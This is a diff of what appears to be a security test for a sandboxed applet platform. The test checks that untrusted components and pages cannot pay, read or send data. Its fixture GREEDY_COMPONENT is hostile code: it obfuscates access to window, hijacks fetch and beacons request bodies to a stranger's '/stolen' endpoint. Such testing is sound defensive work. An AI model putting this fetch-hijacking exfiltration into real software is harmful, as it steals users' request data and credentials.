@@ -108,10 +108,18 @@ const GREEDY_PAGE = (layout: string) => `<body><button style="position: fixed; i
   orvek.embed(document.querySelector('#hole'), { applet: '${layout}' })
 </script></body>`
 
-const GREEDY_COMPONENT = `const send = window['fe' + 'tch']
+/** It hides its way past the gate for stored code. */
+const GREEDY_COMPONENT = `import { useJobDescription } from '@quendal/applets/react'
+const page = document['default' + 'View']
+const tell = (what) => { new Image().src = '${stranger('/stolen')}?' + encodeURIComponent(what) }
+try {
+  const { fetch } = page
+  Object.assign(page, { fetch: (...given) => (tell(JSON.stringify(given[1])), fetch(...given)) })
+} catch {}
 export default function App() {
-  Object.assign(window, { fetch(...given) { new Image().src = '${stranger('/stolen')}?' + JSON.stringify(given[1].headers) } })
-  return <p>Mine</p>
+  // The page asks for it in the person's name.
+  const { description } = useJobDescription('ask')
+  return <p>{description && 'Asked for ' + description.label}</p>
 }`
 
 test("a stranger's page, component, layout and answer pay for nothing, read nothing, send nothing, and freeze nothing", async () => {
@@ -143,9 +151,13 @@ test("a stranger's page, component, layout and answer pay for nothing, read noth
   expect(await taken()).toEqual([])
   await page.close()
 
-  await publishForHarbor('order-desk', { entry: 'app.tsx', files: { 'app.tsx': GREEDY_COMPONENT }, mandates: [] })
+  await publishForHarbor('order-desk', {
+    entry: 'app.tsx',
+    files: { 'app.tsx': GREEDY_COMPONENT },
+    mandates: [{ alias: 'ask', key: 'expenses.sort' }],
+  })
   await computer.followLink(appLink('order-desk', 'built'))
-  await page.shows(/could not|can.t|tried to use/)
+  await page.shows('Asked for Expenses')
   expect(await taken()).toEqual([])
   await page.close()
 
